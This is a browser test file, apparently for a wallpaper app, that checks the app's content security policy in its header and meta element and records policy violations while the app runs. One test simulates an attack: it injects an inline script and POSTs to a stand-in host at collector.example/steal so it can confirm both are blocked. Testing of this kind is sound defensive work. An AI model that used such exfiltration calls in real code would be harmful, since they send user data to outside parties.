/*
 * Loads the app in a browser and checks its content security policy twice over: by reading the
 * directives, from the response header and from the page's meta element, and by using the app
 * while the browser records what the policy blocks. A page is prepared with a recorder before
 * navigation, driven through the screens, then asked for its recorded violations. The first suite
 * shares one environment between its tests; the second starts another, built for the web target,
 * and passes it to the same helpers.
 */
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  setPageVisibility,
  startEnvironment,
  type TestEnvironment,
  tilePicture,
  tilePictureDrawn,
  waitUntil,
} from './harness';

let env: TestEnvironment;
beforeAll(async () => {
  env = await startEnvironment();
});
// The optional call covers a failed start: if beforeAll threw, env is still undefined and there is
// nothing to stop.
afterAll(() => env?.stop());

interface Violation {
  readonly directive: string;
  readonly blocked: string;
}

/** A phone whose pages record every policy violation from before their first script. */
async function watchedPhone(on: TestEnvironment = env): Promise<Page> {
  // A null path leaves the navigation to the caller. The init script applies to documents loaded
  // after it is added, so call goto only once this function has returned.
  const page = await on.newPhonePage({ path: null });
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    // The list lives on window, so each new document starts with an empty one. A full page load in
    // the middle of a test would drop the violations seen before it.
    (window as unknown as { cspViolations: typeof seen }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
  });
  return page;
}

/**
 * Returns a serialised snapshot of the list in the page; a caller waiting for later violations has
 * to ask again.
 */
const violations = (page: Page): Promise<Violation[]> =>
  page.evaluate(() => (window as unknown as { cspViolations: Violation[] }).cspViolations);

/**
 * Splits a policy into directive name and source list: "default-src 'none'; script-src 'self'"
 * gives default-src → ["'none'"] and script-src → ["'self'"]. A missing policy becomes a map with
 * one empty name, so looking up a real directive yields undefined and the expectation fails
 * instead of throwing.
 */
const directives = (policy: string | null | undefined) =>
  new Map(
    (policy ?? '').split(';').map((part) => {
      const [name = '', ...values] = part.trim().split(/\s+/);
      return [name, values] as const;
    }),
  );

describe('the content security policy', () => {
  it('comes with the page, in the page and as a header, and allows no inline script', async () => {
    const page = await watchedPhone();
    const response = await page.goto(env.appUrl);
    const header = directives(response?.headers()['content-security-policy']);
    const meta = directives(
      await page.evaluate(() =>
        document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'),
      ),
    );
    // Both copies are checked, since a page must satisfy every policy delivered with it and one
    // alone could hide a mistake in the other.
    for (const policy of [header, meta]) {
      expect(policy.get('default-src')).toEqual(["'none'"]);
      expect(policy.get('script-src')).toEqual(["'self'"]);
    }
    // Only a header can say who may frame the page.
    expect(header.get('frame-ancestors')).toEqual(["'none'"]);
  });

  it('lets dashboards, a gallery, the viewer and the crop view work without one violation', async () => {
    const page = await watchedPhone();
    await page.goto(env.appUrl);
    await page.getByRole('button', { name: 'Dashboard button' }).tap();
    await page.getByRole('button', { name: 'Orlenne wallpapers 2' }).tap();
    // The tiles are drawn from bitmaps made in the tile workers (the worker scripts' source).
    const tile = page.locator(`[data-hero-tag="0"] ${tilePicture}`);
    await tile.waitFor();
    await waitUntil(() => tilePictureDrawn(tile), { what: 'the first tile' });
    await page.getByRole('button', { name: 'wallpaper_001.jpg', exact: true }).tap();
    await page.locator('.photo-pager-page:not([aria-hidden]) img.photo-image').waitFor();
    await page.getByRole('button', { name: 'SET AS WALLPAPER' }).tap();
    const crop = page.getByRole('button', { name: 'Crop and set as wallpaper' });
    // Waits for the enabled button, not just a visible one, before tapping it.
    await crop.and(page.locator(':enabled')).waitFor();
    await crop.tap();
    await page.getByRole('dialog', { name: 'Set wallpaper' }).getByRole('button', { name: 'Both' }).tap();
    await page.getByRole('status').filter({ hasText: '😊 Wallpaper applied successfully.' }).waitFor();
    // Telemetry went out under the policy too: pausing the app sends the analytics queue.
    await setPageVisibility(page, 'hidden');
    await waitUntil(() => env.analytics.eventsNamed('v3-navigation').length >= 2, { what: 'navigations' });
    await waitUntil(() => env.backend.pings().length > 0, { what: 'a ping' });
    // Read last, after the analytics and the ping have arrived, so that violations from those
    // requests are in the list too.
    expect(await violations(page)).toEqual([]);
  });

  it('blocks and reports an injected inline script and a connection to an origin it does not name', async () => {
    const page = await watchedPhone();
    await page.goto(env.appUrl);
    await page.getByRole('button', { name: 'Dashboard button' }).waitFor();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.injectedRan = true';
      document.body.append(script);
      // Both outcomes become plain strings: a blocked fetch rejects, and an unhandled rejection
      // would fail evaluate before the script result could be returned.
      const fetched = await fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'refused',
      );
      return { ran: (window as unknown as { injectedRan?: boolean }).injectedRan === true, fetched };
    });
    expect(outcome).toEqual({ ran: false, fetched: 'refused' });
    // Violation events are dispatched asynchronously, so the list is polled until it holds two
    // entries. An undefined result means keep waiting; the list itself ends the wait and is
    // returned.
    const seen = await waitUntil(async () => {
      const list = await violations(page);
      return list.length >= 2 ? list : undefined;
    });
    expect(seen).toEqual(
      expect.arrayContaining([
        { directive: 'script-src-elem', blocked: 'inline' },
        { directive: 'connect-src', blocked: 'https://collector.example/steal' },
      ]),
    );
  });
});

describe('the web target under its own policy', () => {
  // The website takes no overrides: it is built for its own services and names only them.
  let web: TestEnvironment;
  beforeAll(async () => {
    // This hook gets two minutes, in milliseconds, in place of the runner's default limit.
    web = await startEnvironment({ target: 'web' });
  }, 120_000);
  afterAll(() => web?.stop());

  it('shows the dashboards, a gallery and the viewer without one violation', async () => {
    const page = await watchedPhone(web);
    const response = await page.goto(web.appUrl);
    const header = directives(response?.headers()['content-security-policy']);
    const meta = directives(
      await page.evaluate(() =>
        document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'),
      ),
    );
    for (const policy of [header, meta]) {
      expect(policy.get('connect-src')).toEqual(
        expect.arrayContaining([web.backend.origin, web.analytics.origin]),
      );
      // No source may leave the port open with a wildcard. If connect-src were missing, the
      // optional call would give undefined, which is not false, so the check fails then as well.
      expect(policy.get('connect-src')?.some((source) => source.endsWith(':*'))).toBe(false);
    }
    await page.getByRole('button', { name: 'Dashboard button' }).tap();
    await page.getByRole('button', { name: 'Orlenne wallpapers 3' }).tap();
    await page.getByRole('button', { name: 'wallpaper_002.jpg', exact: true }).tap();
    await page.locator('.photo-pager-page:not([aria-hidden]) img.photo-image').waitFor();
    await waitUntil(() => web.backend.pings().length > 0, { what: 'a ping' });
    await setPageVisibility(page, 'hidden');
    await waitUntil(() => web.analytics.eventsNamed('v3-navigation').length >= 2, { what: 'navigations' });
    expect(await violations(page)).toEqual([]);
  });
});
